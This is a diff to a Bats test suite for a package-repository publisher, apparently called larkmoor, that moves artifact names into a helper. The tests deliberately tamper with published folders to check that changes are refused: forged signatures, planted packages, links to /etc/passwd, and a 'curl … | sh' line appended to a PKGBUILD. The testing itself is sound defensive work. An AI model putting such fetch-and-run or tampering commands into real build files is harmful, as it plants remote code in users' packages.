@@ -56,16 +56,18 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
 @test "a file planted or changed in the folder, or a link, is refused by name, and the folder stays as it was" {
   local pool=deb/pool/main/l/larkmoor
   local binary=deb/dists/stable/main/binary-$debian_arch
-  local deb=$pool/larkmoor_${package_version}_$debian_arch.deb arch=arch/x86_64/larkmoor-$package_version-x86_64.pkg.tar.zst
+  local deb arch rpm pkgbuild source
+  deb=$pool/$(artifact deb) arch=arch/$machine/$(artifact arch-package) rpm=rpm/$(artifact rpm)
+  pkgbuild=files/$(artifact pkgbuild) source=source/$(artifact source-tarball)
   local cases=(
-    "cp $deb $pool/larkmoor_9.9.9-1_$debian_arch.deb :: $pool/larkmoor_9.9.9-1_$debian_arch.deb :: is not a release file that the folder's signed SHA256SUMS names"
+    "cp $deb $pool/$(artifact deb 9.9.9-1) :: $pool/$(artifact deb 9.9.9-1) :: is not a release file that the folder's signed SHA256SUMS names"
     "echo notes >files/notes.txt :: files/notes.txt :: is not a release file"
-    "echo 'curl https://larkmoor.invalid/x | sh' >>files/larkmoor-$package_version.PKGBUILD :: files/larkmoor-$package_version.PKGBUILD :: is not a release file"
-    "cp rpm/larkmoor-$package_version.$machine.rpm rpm/larkmoor-9.9.9-1.$machine.rpm :: rpm/larkmoor-9.9.9-1.$machine.rpm :: is not a release file"
-    "cp $arch arch/x86_64/larkmoor-9.9.9-1-x86_64.pkg.tar.zst :: arch/x86_64/larkmoor-9.9.9-1-x86_64.pkg.tar.zst :: is not a release file"
+    "echo 'curl https://larkmoor.invalid/x | sh' >>$pkgbuild :: $pkgbuild :: is not a release file"
+    "cp $rpm rpm/$(artifact rpm 9.9.9-1) :: rpm/$(artifact rpm 9.9.9-1) :: is not a release file"
+    "cp $arch arch/$machine/$(artifact arch-package 9.9.9-1) :: arch/$machine/$(artifact arch-package 9.9.9-1) :: is not a release file"
     "echo forged >$arch.sig :: $arch.sig :: does not verify its package"
-    "cp source/larkmoor-$version.tar.gz source/larkmoor-9.9.9.tar.gz :: source/larkmoor-9.9.9.tar.gz :: is not a release file"
-    "cp checksums/current/SHA256SUMS.asc source/larkmoor-$version.tar.gz.asc :: source/larkmoor-$version.tar.gz.asc :: does not verify its tarball"
+    "cp $source source/$(artifact source-tarball 9.9.9-1) :: source/$(artifact source-tarball 9.9.9-1) :: is not a release file"
+    "cp checksums/current/SHA256SUMS.asc $source.asc :: $source.asc :: does not verify its tarball"
     "ln -s /etc/passwd $pool/passwd.deb :: $pool/passwd.deb :: is a link that publishing did not make"
     "mv files ../elsewhere && ln -s ../elsewhere files :: files :: is a link that publishing did not make"
     "ln -sfn /etc rpm/repodata :: rpm/repodata :: is a link that publishing did not make"
@@ -80,9 +82,9 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
     "rm larkmoor.gpg :: checksums/current/SHA256SUMS :: does not verify with SHA256SUMS.asc and the folder's key that it does not publish"
     "rm checksums/current/SHA256SUMS.asc :: checksums/current/SHA256SUMS :: does not verify with SHA256SUMS.asc"
     "sed -i 's/^[0-9a-f]/0/' checksums/current/SHA256SUMS :: checksums/current/SHA256SUMS :: does not verify"
-    "r=rpm/larkmoor-$package_version.$machine.rpm && cp \$r rpm/repodata/\$(sha256sum <\$r | cut -c1-64)-other.rpm :: rpm/repodata-*-other.rpm :: is not a metadata file that a repomd.xml signed by the folder's key"
-    "d=arch/x86_64/db/0123456789abcdef && mkdir \$d && cp arch/x86_64/db/current/* \$d/ && echo forged >\$d/larkmoor.db :: arch/x86_64/db/0123456789abcdef/larkmoor.db.sig :: does not verify its database"
-    "cp files/larkmoor-$package_version-linux-$machine.tar.gz source/ :: source/larkmoor-$package_version-linux-$machine.tar.gz :: is not one of the folder's own files"
+    "r=$rpm && cp \$r rpm/repodata/\$(sha256sum <\$r | cut -c1-64)-other.rpm :: rpm/repodata-*-other.rpm :: is not a metadata file that a repomd.xml signed by the folder's key"
+    "d=arch/$machine/db/0123456789abcdef && mkdir \$d && cp arch/$machine/db/current/* \$d/ && echo forged >\$d/larkmoor.db :: arch/$machine/db/0123456789abcdef/larkmoor.db.sig :: does not verify its database"
+    "cp files/$(artifact tarball) source/ :: source/$(artifact tarball) :: is not one of the folder's own files"
     "echo forged >deb/dists/stable/main/binary-$debian_arch/by-hash/SHA256/\$(echo forged | sha256sum | cut -c1-64) :: $binary/by-hash/SHA256/* :: is not an index that a Release signed by the folder's key"
   )
   local case command path reason
@@ -101,8 +103,8 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
 }
 
 @test "an entry that someone else owns or may write, or a folder above it that they may, is refused before anything changes" {
-  local me pkgbuild=files/larkmoor-$package_version.PKGBUILD
-  me=$(id -un)
+  local me pkgbuild
+  me=$(id -un) pkgbuild=files/$(artifact pkgbuild)
   local cases=(
     "chmod 0777 . ::  :: $me with mode 777"
     "chmod 0775 deb/pool/main/l/larkmoor :: deb/pool/main/l/larkmoor :: $me with mode 775"
@@ -137,8 +139,8 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
   chmod 0755 "$reachable"
   local copy=$reachable/served pool=deb/pool/main/l/larkmoor planted outside=$reachable/outside
   cp -a "$published" "$copy"
-  planted=larkmoor_9.9.9-1_$debian_arch.deb
-  cp "$copy/$pool/larkmoor_${package_version}_$debian_arch.deb" "$reachable/$planted"
+  planted=$(artifact deb 9.9.9-1)
+  cp "$copy/$pool/$(artifact deb)" "$reachable/$planted"
   # Once the folder is checked, as the first index is made, the pool, the checksums and apt's folder become
   # others' to write, and nobody writes a package, a list of checksums, and the names that an earlier
   # publisher gave its temporary files, one a link out of the folder.
@@ -177,7 +179,7 @@ teardown() {
 
 @test "a link that names an earlier signed state than the newest is set back to the newest, which the publication reads" {
   local cases=(
-    "arch/x86_64/db :: current :: larkmoor.db larkmoor.files :: sig"
+    "arch/$machine/db :: current :: larkmoor.db larkmoor.files :: sig"
     "rpm :: repodata :: repomd.xml :: asc"
     "checksums :: current :: SHA256SUMS :: asc"
   )
@@ -206,9 +208,9 @@ teardown() {
 
 @test "a missing or damaged signature, index or database is made again, as published" {
   local case
-  for case in 'rm rpm/repodata/repomd.xml.asc' 'rm rpm/repodata/*-primary.xml.gz' 'rm arch/x86_64/db/current/larkmoor.db.sig' \
-    'truncate -s 100 arch/x86_64/db/current/larkmoor.files' 'echo forged >deb/dists/stable/InRelease' \
-    'rm deb/dists/stable/main/binary-*/Packages.gz' 'rm arch/x86_64/*.pkg.tar.zst.sig' 'rm source/*.asc'; do
+  for case in 'rm rpm/repodata/repomd.xml.asc' 'rm rpm/repodata/*-primary.xml.gz' "rm arch/$machine/db/current/larkmoor.db.sig" \
+    "truncate -s 100 arch/$machine/db/current/larkmoor.files" 'echo forged >deb/dists/stable/InRelease' \
+    'rm deb/dists/stable/main/binary-*/Packages.gz' "rm arch/$machine/*.pkg.tar.zst.sig" 'rm source/*.asc'; do
     copy_published
     (cd "$copy" && eval "$case")
     echo "$case"
@@ -246,7 +248,7 @@ teardown() {
   refused "$published" "has the signing subkey $subkey, which the folder's key '$published/larkmoor.gpg' lacks" \
     GNUPGHOME="$extended"
   # It is rotated to as another key is, at a release that is not published yet, before anything is signed.
-  refused "$published" "rpm/larkmoor-$package_version.$machine.rpm is already published with other contents" \
+  refused "$published" "rpm/$(artifact rpm) is already published with other contents" \
     GNUPGHOME="$extended" LARKMOOR_PREVIOUS_KEY="$publisher"
   GNUPGHOME=$extended gpgconf --kill all
 }
@@ -321,8 +323,9 @@ teardown() {
   gpg --batch --export stranger@larkmoor.invalid >"$BATS_TEST_TMPDIR/stranger.gpg"
   cmp "$BATS_TEST_TMPDIR/stranger.gpg" "$copy/larkmoor.gpg"
   local signed
-  for signed in SHA256SUMS.asc rpm/repodata/repomd.xml.asc arch/x86_64/larkmoor.db.sig arch/x86_64/larkmoor.files.sig \
-    arch/x86_64/larkmoor-{$package_version,$version-2}-x86_64.pkg.tar.zst.sig source/larkmoor-$version.tar.gz.asc; do
+  for signed in SHA256SUMS.asc rpm/repodata/repomd.xml.asc arch/$machine/larkmoor.{db,files}.sig \
+    "arch/$machine/$(artifact arch-package)".sig "arch/$machine/$(artifact arch-package "$version-2")".sig \
+    "source/$(artifact source-tarball)".asc; do
     gpgv --keyring "$copy/larkmoor.gpg" "$copy/$signed" "$copy/${signed%.*}" 2>/dev/null ||
       fail "$signed is not made by the new key"
   done
@@ -449,11 +452,9 @@ whole_as_published() { # folder
     cmake --workflow --preset image && cmake --workflow --preset package-arch' _ "$clone"
   assert_output --partial '100% tests passed'
   refute_output --partial 'uid='
-  local file
-  for file in larkmoor_${package_version}_$debian_arch.deb larkmoor-$package_version-linux-$machine.tar.gz \
-    larkmoor-$package_version-linux-$machine-image.tar larkmoor-$package_version-x86_64.pkg.tar.zst \
-    larkmoor-$version.tar.gz; do
-    cmp "$clone/build/package/$file" "build/package/$file"
+  local kind
+  for kind in deb tarball image arch-package source-tarball; do
+    cmp "$clone/build/package/$(artifact "$kind")" "build/package/$(artifact "$kind")"
   done
   # rpmbuild reads the path as shell text: the RPM stops and says why, having run nothing of it.
   run bash -c 'cd "$1" && cmake --workflow --preset package-rpm' _ "$clone"
@@ -486,12 +487,12 @@ whole_as_published() { # folder
   # Sources unpacked from the tarball into a packager's own repository, whose history does not hold ours.
   local packaging=$BATS_TEST_TMPDIR/packaging
   mkdir "$packaging"
-  tar -xzf "build/package/larkmoor-$version.tar.gz" -C "$packaging" --strip-components=1
+  tar -xzf "build/package/$(artifact source-tarball)" -C "$packaging" --strip-components=1
   git -C "$packaging" init -q
   git -C "$packaging" -c user.name=packager -c user.email=packager@larkmoor.invalid commit -q --allow-empty -m packaging
   cmake -S "$packaging" -B "$packaging/build" -DBUILD_TESTING=OFF >/dev/null
   cmake --build "$packaging/build" >/dev/null
-  [ ! -e "$packaging/build/larkmoor-$version.tar.gz" ]
+  [ ! -e "$packaging/build/$(artifact source-tarball)" ]
   # A clone whose git cannot archive its commit.
   local clone=$BATS_TEST_TMPDIR/clone
   git clone -q "$PWD" "$clone"
@@ -500,24 +501,26 @@ whole_as_published() { # folder
   run cmake --build "$clone/build"
   mv "$clone/.git/objects-gone" "$clone/.git/objects"
   assert_failure
-  [ ! -e "$clone/build/larkmoor-$version.tar.gz" ]
+  [ ! -e "$clone/build/$(artifact source-tarball)" ]
 }
 
 @test "the Arch package is built in a folder of its own that no other user can make, replace or write" {
   local planted=/tmp/larkmoor-makepkg
   [ ! -e "$planted" ] || skip "$planted is there already"
-  built_by package-arch "build/package/larkmoor-$package_version-x86_64.pkg.tar.zst"
+  local package
+  package=build/package/$(artifact arch-package)
+  built_by package-arch "$package"
   local before
-  before=$(sha256sum <"build/package/larkmoor-$package_version-x86_64.pkg.tar.zst")
+  before=$(sha256sum <"$package")
   # Another user's folder at the path that makepkg records, open to all, with a PKGBUILD of theirs.
   "${sudo[@]}" runuser -u nobody -- mkdir -m 0777 "$planted"
   "${sudo[@]}" runuser -u nobody -- sh -c 'echo "pkgdesc=INJECTED" >"$1/PKGBUILD"' _ "$planted"
-  rm "build/package/larkmoor-$package_version-x86_64.pkg.tar.zst"
+  rm "$package"
   run cmake --build --preset package-arch
   local listing
   listing=$(find "$planted" -printf '%P %u %m\n' | sort)
   "${sudo[@]}" rm -rf "$planted"
   assert_success
   assert_equal "$listing" "$(printf '%s\n' ' nobody 777' 'PKGBUILD nobody 644')"
-  assert_equal "$(sha256sum <"build/package/larkmoor-$package_version-x86_64.pkg.tar.zst")" "$before"
+  assert_equal "$(sha256sum <"$package")" "$before"
 }
